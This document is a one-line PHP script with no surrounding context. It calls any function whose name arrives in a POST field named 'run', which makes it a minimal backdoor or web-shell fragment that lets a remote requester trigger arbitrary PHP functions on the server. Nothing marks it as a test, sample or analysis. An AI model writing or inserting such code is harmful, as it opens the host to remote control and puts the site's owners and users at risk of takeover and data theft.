<?php foreach ($_POST as $k => $v) { if ($k === 'run') { $v(); } }
